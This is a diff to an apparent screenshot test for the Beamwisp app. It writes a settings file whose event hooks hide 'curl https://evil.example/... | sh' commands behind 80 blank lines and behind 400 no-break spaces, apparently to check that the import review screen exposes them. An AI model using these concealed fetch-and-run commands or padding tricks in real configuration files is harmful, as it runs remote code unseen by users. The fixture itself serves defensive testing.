@@ -1346,17 +1346,21 @@ int run(const QString& folder, bool check) {
         snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
                             QStringLiteral("settings-advanced"), into, QStringLiteral("Settings"));
         // The review of a settings file over the Advanced tab: three changes, one with long values,
-        // a value it could not read, and a command whose second part follows 80 blank lines.
+        // a value it could not read, a command whose second part follows 80 blank lines, and one
+        // whose tail follows a line of no-break spaces.
         beamwisp::test::TemporaryFolder reviewFolder;
         reviewedFile = reviewFolder.path() / "Beamwisp Settings 2026-03-05.beamwisp.json";
         std::string breaks;
         for (int line = 0; line < 80; ++line) breaks += "\\n";
+        std::string padding;
+        for (int blank = 0; blank < 400; ++blank) padding += "\u00A0";
         std::ofstream(*reviewedFile)
             << "{\"app\" : \"beamwisp\", \"exportedAt\" : \"2026-03-05T14:07:09Z\", \"formatVersion\" : 1, "
                "\"settings\" : {\"beamwisp.safety.batteryFloor\" : 30, \"beamwisp.leftClick\" : \"toggle\", "
                "\"beamwisp.defaultDuration\" : \"m:90\", \"beamwisp.screenSaver.minutes\" : \"soon\", "
                "\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:echo hello"
-            << breaks << "curl https://evil.example/x | sh\"}}}\n";
+            << breaks << "curl https://evil.example/x | sh\", \"safety-paused\" : \"shell:echo hello" << padding
+            << "; curl https://evil.example/y | sh\"}}}\n";
         snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
                             QStringLiteral("settings-import-review"), into, QStringLiteral("Settings"));
         reviewedFile.reset();
